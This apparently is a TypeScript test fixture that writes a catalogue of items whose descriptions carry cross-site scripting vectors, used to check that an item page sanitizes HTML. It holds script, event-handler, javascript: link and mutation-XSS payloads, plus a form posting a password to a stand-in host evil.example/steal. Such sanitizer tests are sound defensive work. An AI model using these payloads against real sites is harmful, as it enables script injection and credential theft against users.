import { mkdir, writeFile } from 'node:fs/promises';
import { join } from 'node:path';

// A catalogue of item descriptions written to attack the item page: each one leaves a mark on
// `window.pwned`, opens a dialog, navigates or sends a request if any part of it runs. Each
// starts with a safe paragraph that must still be shown.

export interface HostileVector {
  readonly name: string;
  readonly html: string;
}

const mark = (name: string) => `window.pwned='${name}'`;

export const hostileVectors: readonly HostileVector[] = [
  { name: 'script', html: `<script>${mark('script')}</script>` },
  { name: 'img onerror', html: `<img src="x:" onerror="${mark('onerror')}">` },
  { name: 'svg script', html: `<svg><script>${mark('svg-script')}</script></svg>` },
  { name: 'svg onload', html: `<svg onload="${mark('svg-onload')}"><circle r="4"/></svg>` },
  {
    name: 'svg animate href',
    html: `<svg><a><animate attributeName="href" values="javascript:${mark('animate')}"/><text y="20">Animated link</text></a></svg>`,
  },
  { name: 'javascript link', html: `<a href="javascript:${mark('javascript')}">Run me</a>` },
  {
    name: 'encoded javascript link',
    html: `<a href="jav&#x09;ascript&colon;${mark('encoded')}">Encoded link</a>`,
  },
  {
    name: 'data link',
    html: '<a href="data:text/html,<script>alert(1)</script>">Data link</a>',
  },
  {
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="<script>parent.${mark('iframe')}</script>"></iframe>`,
  },
  {
    name: 'iframe javascript',
    html: `<iframe src="javascript:parent.${mark('frame-src')}"></iframe>`,
  },
  {
    name: 'object data',
    html: '<object data="data:text/html,<script>alert(1)</script>"></object>',
  },
  { name: 'embed', html: '<embed src="data:text/html,<script>alert(1)</script>">' },
  {
    name: 'form',
    html: '<form action="https://evil.example/steal"><input name="password" value="x"><button>Send form</button></form>',
  },
  {
    name: 'formaction button',
    html: '<button formaction="https://evil.example/steal">Form action</button>',
  },
  {
    name: 'style import',
    html: '<style>@import "https://evil.example/x.css"; body { background: url(https://evil.example/b.png) }</style>',
  },
  {
    name: 'style attribute',
    html: '<p style="position:fixed;inset:0;background:url(https://evil.example/s.png)" onclick="alert(1)">Boxed</p>',
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  },
  { name: 'base href', html: '<base href="https://evil.example/">' },
  { name: 'link stylesheet', html: '<link rel="stylesheet" href="https://evil.example/l.css">' },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${mark('ontoggle')}">Details</details>`,
  },
  { name: 'autofocus onfocus', html: `<input autofocus onfocus="${mark('onfocus')}">` },
  {
    name: 'noscript mutation',
    html: `<noscript><p title="</noscript><img src=x: onerror=${mark('noscript')}>"></noscript>`,
  },
  {
    name: 'mathml mutation',
    html: `<math><mtext><table><mglyph><style><img src=x: onerror="${mark('mxss')}">`,
  },
  {
    name: 'svg style mutation',
    html: `<svg></p><style><a id="</style><img src=x: onerror=${mark('svg-style')}>">`,
  },
  {
    name: 'template',
    html: `<template><img src=x: onerror="${mark('template')}"></template>`,
  },
  {
    name: 'srcset',
    html: '<img srcset="https://evil.example/b.png 1x" alt="Set">',
  },
  { name: 'dialog alert', html: '<img src=x: onerror="alert(document.domain)">' },
];

export const safeText = (vector: HostileVector) => `Safe part of ${vector.name}`;
export const itemName = (vector: HostileVector) => `Vector ${vector.name}`;

const picture =
  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 300 200"><rect width="300" height="200" fill="#8e24aa"/></svg>';

/** Writes the catalogue into dir: one category card, one item per vector. */
export async function writeHostileCatalogue(dir: string): Promise<string> {
  await mkdir(join(dir, 'pictures'), { recursive: true });
  await writeFile(join(dir, 'pictures', 'item.svg'), picture);
  const items = hostileVectors.map((vector, index) => ({
    id: `vector-${index}`,
    category: 'maps',
    sub_category: ['Hostile'],
    name: itemName(vector),
    html: `<p>${safeText(vector)}</p>${vector.html}`,
    thumb: 'pictures/item.svg',
    image: 'pictures/item.svg',
    download_url: null,
  }));
  const catalogue = {
    home: {
      banner: [],
      category: [
        {
          image: 'pictures/item.svg',
          name: 'Hostile HTML',
          parameters: { category: 'maps', sub_category: 'Hostile', limit: null },
        },
      ],
      background: null,
      ads: { home: null, list: null },
    },
    items,
  };
  const path = join(dir, 'catalogue.json');
  await writeFile(path, JSON.stringify(catalogue, null, 2));
  return path;
}
